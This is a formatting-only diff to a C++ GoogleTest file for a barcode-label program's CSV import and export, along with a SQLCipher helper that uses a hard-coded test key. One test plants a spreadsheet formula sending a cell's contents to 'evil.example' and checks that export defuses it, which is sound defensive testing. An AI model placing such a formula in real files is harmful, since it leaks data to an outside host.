@@ -65,10 +65,11 @@ class RecordFiles : public MainWindowFixture {
   QStringList StoredBySqlcipher(const QString &where = "ID>6") {
     QProcess p;
     p.start("sqlcipher", {dm->DatabasePath()});
-    p.write("PRAGMA key='8142';\n.headers off\n.mode list\n"
-            "select hex(bintype)||','||hex(demoName)||','||hex(barcode)||','||hex(labdi)||','||"
-            "hex(cName)||','||hex(danjain)||','||yesprn||','||printzan from Labeldemo where " +
-            where.toUtf8() + " order by ID;\n");
+    p.write(
+        "PRAGMA key='8142';\n.headers off\n.mode list\n"
+        "select hex(bintype)||','||hex(demoName)||','||hex(barcode)||','||hex(labdi)||','||"
+        "hex(cName)||','||hex(danjain)||','||yesprn||','||printzan from Labeldemo where " +
+        where.toUtf8() + " order by ID;\n");
     p.closeWriteChannel();
     if (!p.waitForFinished(20000)) return {"sqlcipher did not finish"};
     QStringList rows;
@@ -76,7 +77,8 @@ class RecordFiles : public MainWindowFixture {
       if (line.trimmed().isEmpty() || line.trimmed() == "ok") continue;
       const QList<QByteArray> f = line.trimmed().split(',');
       QStringList texts;
-      for (int i = 0; i < 6 && i < f.size(); ++i) texts << QString::fromUtf8(QByteArray::fromHex(f[i]));
+      for (int i = 0; i < 6 && i < f.size(); ++i)
+        texts << QString::fromUtf8(QByteArray::fromHex(f[i]));
       for (int i = 6; i < f.size(); ++i) texts << QString::fromUtf8(f[i]);
       rows << texts.join("|");
     }
@@ -96,9 +98,10 @@ TEST_F(RecordFiles, Gb18030FileWithQuotedCommasAndLineBreaksImportsExactly) {
   Import(dir.filePath("gb.csv"));
   EXPECT_NE(previewed.indexOf("GB18030"), -1) << previewed.toStdString();
   EXPECT_NE(previewed.indexOf("共有 2 条记录"), -1) << previewed.toStdString();
-  EXPECT_EQ(StoredBySqlcipher(),
-            (QStringList{"成衣类|衬衣|6901028095884|标题,带逗号|品名:衬衣\r\n第二行|单价:¥12.50；|Y|3",
-                         "成衣类|裤子 \"大号\"|123456780|-|品名:裤子|单价:30|N|0"}));
+  EXPECT_EQ(
+      StoredBySqlcipher(),
+      (QStringList{"成衣类|衬衣|6901028095884|标题,带逗号|品名:衬衣\r\n第二行|单价:¥12.50；|Y|3",
+                   "成衣类|裤子 \"大号\"|123456780|-|品名:裤子|单价:30|N|0"}));
   // The tree and the grid show the new rows at once.
   EXPECT_NE(Find("成衣类", "裤子 \"大号\""), nullptr);
   EXPECT_EQ(window->FlatduDBGrid1->model()->rowCount(), 5);
@@ -107,7 +110,8 @@ TEST_F(RecordFiles, Gb18030FileWithQuotedCommasAndLineBreaksImportsExactly) {
 
 TEST_F(RecordFiles, OneBadRowStoresNothingAndNamesTheRow) {
   QByteArray bytes = "模板名,条形码数据,打印数量\n";
-  for (int i = 0; i < 50; ++i) bytes += "t" + QByteArray::number(i) + ",6901028095884," + (i == 37 ? "abc" : "1") + "\n";
+  for (int i = 0; i < 50; ++i)
+    bytes += "t" + QByteArray::number(i) + ",6901028095884," + (i == 37 ? "abc" : "1") + "\n";
   WriteFile("bad.csv", bytes);
   Select(Find("电脑类"));
   Import(dir.filePath("bad.csv"));
@@ -179,7 +183,8 @@ TEST_F(RecordFiles, WrongCheckDigitShowsRedWithTipAndIsFixedForSelectedRows) {
   EXPECT_EQ(Table("barcode", "ID<=3"),
             (QStringList{"成衣类/模板1/6901028095884", "成衣类/模板2/036000291452",
                          "成衣类/模板3/123456782"}));
-  EXPECT_TRUE(boxes.contains("提示：|已修正 2 个条形码的校验位。")) << boxes.join("\n").toStdString();
+  EXPECT_TRUE(boxes.contains("提示：|已修正 2 个条形码的校验位。"))
+      << boxes.join("\n").toStdString();
 }
 
 TEST_F(RecordFiles, PrintingWrongCheckDigitsAsksOnceAndNoKeepsEverything) {
@@ -198,16 +203,20 @@ TEST_F(RecordFiles, PrintingWrongCheckDigitsAsksOnceAndNoKeepsEverything) {
 TEST_F(RecordFiles, ExportedFormulasAndLongTextsImportBackExactly) {
   // A supplier's formula, and texts of 63 and 66 characters that the grid
   // and the editor stored but the import refused.
-  Execute("update Labeldemo set cName='=HYPERLINK(\"http://evil.example/?d=\"&C3,\"点此\")', "
-          "labdi='" + QString(63, QChar(u'标')) + "', danjain='-5' where ID=1");
-  Execute("update Labeldemo set labdi='" + QString(66, QChar('x')) + "', cName='@SUM(A1)' where ID=2");
+  Execute(
+      "update Labeldemo set cName='=HYPERLINK(\"http://evil.example/?d=\"&C3,\"点此\")', "
+      "labdi='" +
+      QString(63, QChar(u'标')) + "', danjain='-5' where ID=1");
+  Execute("update Labeldemo set labdi='" + QString(66, QChar('x')) +
+          "', cName='@SUM(A1)' where ID=2");
   Select(Find("成衣类"));
   const QString path = dir.filePath("out.csv");
   Export(path);
   QFile f(path);
   ASSERT_TRUE(f.open(QIODevice::ReadOnly));
   const QString text = QString::fromUtf8(f.readAll());
-  EXPECT_TRUE(text.contains(",\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&C3,\"\"点此\"\")\",")) << text.toStdString();
+  EXPECT_TRUE(text.contains(",\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&C3,\"\"点此\"\")\","))
+      << text.toStdString();
   EXPECT_TRUE(text.contains(",'@SUM(A1),")) << text.toStdString();
   EXPECT_TRUE(text.contains(",-5,")) << "a plain number stays a number";
   Import(path);
@@ -221,7 +230,8 @@ TEST_F(RecordFiles, ImportWarnsOfShortBarcodesAndRefusesMangledOnes) {
   WriteFile("short.csv", "模板名,条形码数据\na,6901028095884\nb,69010280958\n");
   Select(Find("成衣类"));
   Import(dir.filePath("short.csv"));
-  EXPECT_NE(warned.indexOf("第 3 行“条形码数据”：“69010280958”有 11 位数字"), -1) << warned.toStdString();
+  EXPECT_NE(warned.indexOf("第 3 行“条形码数据”：“69010280958”有 11 位数字"), -1)
+      << warned.toStdString();
   EXPECT_EQ(StoredBySqlcipher().size(), 2) << "imported all the same";
 
   WriteFile("sci.csv", "模板名,条形码数据\nc,6901028095884\nd,6.90103E+12\n");
@@ -229,7 +239,8 @@ TEST_F(RecordFiles, ImportWarnsOfShortBarcodesAndRefusesMangledOnes) {
   Import(dir.filePath("sci.csv"));
   EXPECT_TRUE(previewed.isEmpty());
   ASSERT_EQ(boxes.size(), 1);
-  EXPECT_NE(boxes[0].indexOf("第 3 行“条形码数据”：“6.90103E+12”是表格软件改成科学计数法的数字"), -1)
+  EXPECT_NE(boxes[0].indexOf("第 3 行“条形码数据”：“6.90103E+12”是表格软件改成科学计数法的数字"),
+            -1)
       << boxes[0].toStdString();
   EXPECT_EQ(StoredBySqlcipher().size(), 2);
 }
@@ -304,7 +315,8 @@ TEST_F(RecordFiles, GridAndEditorKeepTheSameRuleForTextsAsTheImport) {
   AnswerText(tooLong);
   window->BitBtn1->click();
   ASSERT_EQ(boxes.size(), 1);
-  EXPECT_EQ(boxes[0], "提示：|" + store::StoredTextProblem("bintype", tooLong) + "请改短后再保存。");
+  EXPECT_EQ(boxes[0],
+            "提示：|" + store::StoredTextProblem("bintype", tooLong) + "请改短后再保存。");
   EXPECT_TRUE(boxes[0].contains("“分类”最多 255 个字符")) << boxes[0].toStdString();
   EXPECT_EQ(Root()->childCount(), categories);
 
